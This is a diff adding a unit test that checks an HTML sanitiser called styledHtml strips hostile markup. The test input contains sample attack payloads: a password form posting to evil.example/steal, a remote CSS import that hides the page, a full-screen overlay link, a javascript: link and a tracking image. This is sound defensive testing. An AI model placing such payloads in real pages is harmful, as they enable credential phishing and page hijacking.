@@ -61,9 +61,36 @@ describe('styledHtml', () => {
     expect(html).toContain('Hi');
   });
 
+  it('keeps text formatting and links only: no style, form, input, image, class or position', () => {
+    const box = document.createElement('div');
+    box.innerHTML = styledHtml(
+      '<style>@import url(https://evil.example/hide.css); body { display: none }</style>' +
+        '<form action="https://evil.example/steal"><p>Sign in again</p><input type="password" name="pw">' +
+        '<button>Go</button></form>' +
+        '<a href="https://evil.example/" style="position: fixed; inset: 0; z-index: 9999" class="loader" ' +
+        'id="root">Tariffs</a> <a href="javascript:steal()">x</a> <img src="https://evil.example/t.png">' +
+        '<p><b>1 h</b> <i>2 EUR</i> <font color="red">peak</font></p>',
+      'black',
+      true,
+    );
+    expect(box.querySelectorAll('style, form, input, button, img, [class], [id]')).toHaveLength(0);
+    expect(box.textContent).toBe('Sign in againGoTariffs x 1 h 2 EUR peak');
+    const links = Array.from(box.querySelectorAll('a'));
+    expect(links.map((link) => [link.getAttribute('href'), link.target, link.rel])).toEqual([
+      ['https://evil.example/', '_blank', 'noopener noreferrer'],
+      [null, '', ''],
+    ]);
+    // Only the view's own styles are left: the colour is the HTML's, the centring the view's.
+    expect(Array.from(box.querySelectorAll('[style]'), (element) => element.getAttribute('style'))).toEqual(
+      Array(box.querySelectorAll('*').length).fill('text-align: center;'),
+    );
+    expect(box.querySelector('font')?.getAttribute('color')).toBe('red');
+  });
+
   it.each([
     ['<p>Zone <b>A</b></p>', 'white', false, ['color: white;', 'color: white;']],
-    ['<p style="color: red">Zone <b>A</b></p>', 'white', false, ['color: red', '']],
+    ['<p style="color: red">Zone <b>A</b></p>', 'white', false, ['', '']],
+    ['<p>Zone <font color="red">A</font></p>', 'white', false, ['', '']],
     ['<p>Pick a color</p>', 'white', false, ['']],
     ['<p>Zone</p>', 'black', true, ['color: black; text-align: center;']],
   ])('styles %s in %s (centred %s)', (html, colour, centred, styles) => {
